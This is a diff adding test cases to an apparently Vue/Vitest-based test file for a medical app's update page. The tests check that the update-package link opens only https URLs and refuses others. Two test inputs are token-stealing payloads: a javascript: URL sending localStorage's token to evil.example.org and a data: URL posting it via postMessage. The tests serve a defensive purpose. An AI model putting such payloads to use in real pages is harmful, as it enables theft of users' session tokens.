@@ -9,6 +9,8 @@ import { ADVISE, type AdviseRow } from '../../server/services/advise'
 import { FILES, type FileRow } from '../../server/services/files'
 import { SPECIALITY_41 } from '../../server/fixtures/directory'
 import { setPublishedVersion } from '../../server/services/version'
+import { createBrowserRuntime, setRuntime } from '@/platform/runtime'
+import { OUTSIDE_REFUSED } from '@/utils/outsideUrl'
 import type { RecordedRequest } from '../harness'
 import { bootApp, type AppHarness, type AppHarnessOptions } from '../harness/app'
 import { plainPages } from './doctor-support'
@@ -394,5 +396,25 @@ describe("the doctor side's update page", () => {
     expect(h.sent('apiVersion/getVer2')[0].fields).toEqual({})
     expect(h.has('当前已经是最新版本')).toBe(!offered)
     expect(h.has('提示：如升级失败，点击这里下载更新包')).toBe(offered)
+  })
+
+  describe('its browser link', () => {
+    afterEach(() => setRuntime(null))
+
+    it.each([
+      ['https://cdn.example.org/orvena/101.apk', true],
+      ['javascript:fetch("//evil.example.org/?tk="+localStorage.getItem("tk"))', false],
+      ['data:text/html,<script>parent.postMessage(localStorage.tk,"*")</script>', false],
+      ['http://cdn.example.org/orvena/101.apk', false],
+    ])('opens %j in the system browser: %s', async (androidUrl, opened) => {
+      const openUrl = vi.fn(async () => undefined)
+      setRuntime({ ...createBrowserRuntime(), openUrl })
+      const server = createServer()
+      setPublishedVersion(server.db, { versionCode: '999', androidUrl })
+      await open('pages/doctor/version-info/version-info', { server })
+      await h.tap('提示：如升级失败，点击这里下载更新包')
+      expect(openUrl.mock.calls).toEqual(opened ? [[androidUrl]] : [])
+      expect(h.toasts).toEqual(opened ? [] : [OUTSIDE_REFUSED])
+    })
   })
 })
